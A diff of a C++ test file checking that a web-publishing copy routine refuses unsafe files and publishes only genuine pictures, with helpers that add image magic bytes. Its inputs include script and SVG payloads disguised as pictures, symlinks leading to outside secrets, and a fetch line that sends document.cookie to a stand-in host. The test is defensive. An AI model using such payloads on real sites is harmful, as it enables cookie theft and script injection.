@@ -34,6 +34,16 @@ QByteArray tableFile(const QString &text)
                      "\"" + text + "\",", "1);"});
 }
 
+// Stand-ins for pictures: the first bytes of a JPEG or GIF file, then anything.
+QByteArray jpeg(const QByteArray &rest)
+{
+    return "\xFF\xD8\xFF\xE0" + rest;
+}
+QByteArray gif(const QByteArray &rest)
+{
+    return "GIF89a" + rest;
+}
+
 // Every file below `dir`, relative, sorted.
 QStringList filesBelow(const QString &dir)
 {
@@ -103,8 +113,8 @@ private slots:
         QFETCH(bool, viewerFiles);
         QFETCH(QStringList, expected);
         if (withImages) {
-            writeFile(project("images/line_map_1.jpg"), QByteArray(3 << 20, 'x'));
-            writeFile(project("images/deep/er/plan.gif"), "gif");
+            writeFile(project("images/line_map_1.jpg"), jpeg(QByteArray(3 << 20, 'x')));
+            writeFile(project("images/deep/er/plan.gif"), gif("plan"));
             QDir().mkpath(project("images/empty"));
         }
         QCOMPARE(CopyWebFiles(m_state, m_prompts, target(), projectFiles, viewerFiles), int(CopySucceeded));
@@ -186,7 +196,7 @@ private slots:
 
     void aTargetInsideTheImagesFolderIsNotCopiedIntoItself()
     {
-        writeFile(project("images/line_map_1.jpg"), "jpg");
+        writeFile(project("images/line_map_1.jpg"), jpeg("map"));
         const QString inside = project("images/site");
         for (int run = 0; run < 2; ++run)
             QCOMPARE(CopyWebFiles(m_state, m_prompts, inside, true, false, OverwritePolicy::Replace),
@@ -200,13 +210,13 @@ private slots:
     {
         const QString outside = m_root.filePath("outside");
         writeFile(outside + "/secret.txt", "secret");
-        writeFile(outside + "/pics/a.jpg", "secret picture");
+        writeFile(outside + "/pics/a.jpg", jpeg("secret picture"));
         writeFile(outside + "/evil.ptf", tableFile("secret table"));
         writeFile(project("line_graphic.ptf"), "alert(document.cookie);" + tableFile("read by the program"));
         writeFile(project("prefs.ptf"), "fetch('https://elsewhere.test/'+document.cookie)");
         QVERIFY(QFile::link(outside + "/evil.ptf", project("linked.ptf")));
         QVERIFY(QFile::link(project("stations.ptf"), project("inside.ptf")));
-        writeFile(project("images/own.jpg"), "own picture");
+        writeFile(project("images/own.jpg"), jpeg("own picture"));
         QVERIFY(QFile::link(outside + "/secret.txt", project("images/secret.jpg")));
         QVERIFY(QFile::link(outside + "/pics", project("images/pics")));
         QVERIFY(QFile::link(project("images/own.jpg"), project("images/again.jpg")));
@@ -222,7 +232,7 @@ private slots:
         QCOMPARE(filesBelow(target()), QStringList({"LINES.PTF", "images/again.jpg", "images/own.jpg", "inside.ptf",
                                                     "stations.ptf", "town.ppr"}));
         QCOMPARE(readFile(target("inside.ptf")), tableFile("stations"));
-        QCOMPARE(readFile(target("images/again.jpg")), QByteArray("own picture"));
+        QCOMPARE(readFile(target("images/again.jpg")), jpeg("own picture"));
         QVERIFY(!QFileInfo::exists(target("images/pics")));
         QCOMPARE(refusedFilesList(refused).split('\n').first(), QString("line_graphic.ptf: not a valid table file"));
         QCOMPARE(refusedFilesList(refused).split('\n').last(),
@@ -238,6 +248,54 @@ private slots:
         QCOMPARE(refused.last(), RefusedFile({"images", RefusedFile::LeadsOutside}));
         QVERIFY(!QFileInfo::exists(target("images")));
         QVERIFY(m_prompts.records.isEmpty());
+    }
+
+    // An images folder someone filled with pages, scripts and drawings a browser would run,
+    // some dressed up as pictures: only real pictures with a picture's name are published.
+    void publishesOnlyPicturesFromTheImagesFolder()
+    {
+        const QByteArray png("\x89PNG\r\n\x1A\n\0\0\0\rIHDR", 16);
+        QByteArray bmp("BM\0\0\0\0\0\0\0\0\x36\0\0\0\x28\0\0\0", 18);
+        const QByteArray page("<html><script>alert(1)</script></html>");
+        const QByteArray drawing("<svg xmlns='http://www.w3.org/2000/svg' onload='alert(1)'/>");
+        const QMap<QString, QByteArray> files = {
+            {"images/line_map_1.jpg", jpeg("map")},
+            {"images/Plan.JPEG", jpeg("plan")},
+            {"images/old/plan.gif", gif("old plan")},
+            {"images/photo.png", png + "rest"},
+            {"images/scan.bmp", bmp + "rest"},
+            {"images/index.htm", page},
+            {"images/viewer.js", "alert(1)"},
+            {"images/drawing.svg", drawing},
+            {"images/drawing.jpg", drawing},
+            {"images/page.gif", page},
+            {"images/picture.htm", jpeg("a picture's bytes under a page's name")},
+            {"images/notes.txt", "notes"},
+            {"images/empty.jpg", ""},
+            {"images/short.bmp", "BM"},
+            {"images/fake.bmp", "BM<script>alert(1)</script>"},
+        };
+        for (auto it = files.cbegin(); it != files.cend(); ++it)
+            writeFile(project(it.key()), it.value());
+
+        QList<RefusedFile> refused;
+        QCOMPARE(CopyWebFiles(m_state, m_prompts, target(), true, false, OverwritePolicy::Replace, {}, &refused),
+                 int(CopyFilesRefused));
+        const QStringList published = {"images/Plan.JPEG", "images/line_map_1.jpg", "images/old/plan.gif",
+                                       "images/photo.png", "images/scan.bmp"};
+        QCOMPARE(filesBelow(target()), QStringList({"LINES.PTF"}) + published + QStringList({"stations.ptf", "town.ppr"}));
+        for (const QString &name : published)
+            QCOMPARE(readFile(target(name)), files.value(name));
+        QStringList refusedNames;
+        for (const RefusedFile &f : std::as_const(refused)) {
+            QCOMPARE(f.reason, RefusedFile::NotAPicture);
+            refusedNames.append(f.name);
+        }
+        QCOMPARE(refusedNames, QStringList({"images/drawing.jpg", "images/drawing.svg", "images/empty.jpg",
+                                            "images/fake.bmp", "images/index.htm", "images/notes.txt",
+                                            "images/page.gif", "images/picture.htm", "images/short.bmp",
+                                            "images/viewer.js"}));
+        QVERIFY(refusedFilesList(refused).contains("images/index.htm: not a picture the viewer can show"));
     }
 
     void failuresGiveTheirNumber_data()
@@ -266,7 +324,7 @@ private slots:
         } else if (fault == "viewer missing") {
             QDir(program("CorvettaView")).removeRecursively();
         } else if (fault == "images folder blocked") {
-            writeFile(project("images/a.jpg"), "jpg");
+            writeFile(project("images/a.jpg"), jpeg("a"));
             writeFile(target("images"), "a file where the folder goes");
         } else if (fault == "target file blocked") {
             QDir().mkpath(target("stations.ptf"));
@@ -280,7 +338,7 @@ private slots:
 
     void reportsProgressAndCanBeCancelled()
     {
-        writeFile(project("images/big.jpg"), QByteArray(3 << 20, 'x'));
+        writeFile(project("images/big.jpg"), jpeg(QByteArray(3 << 20, 'x')));
         QList<QPair<qint64, qint64>> steps;
         QCOMPARE(CopyWebFiles(m_state, m_prompts, target(), true, false, OverwritePolicy::Ask,
                               [&steps](qint64 done, qint64 total) {
@@ -288,7 +346,7 @@ private slots:
                                   return true;
                               }),
                  int(CopySucceeded));
-        const qint64 total = (3 << 20) + (tableFile("stations") + tableFile("lines") + tableFile("project")).size();
+        const qint64 total = jpeg(QByteArray(3 << 20, 'x')).size() + (tableFile("stations") + tableFile("lines") + tableFile("project")).size();
         QVERIFY(steps.size() >= 4);
         QCOMPARE(steps.first(), qMakePair(qint64(0), total));
         QCOMPARE(steps.last(), qMakePair(total, total));
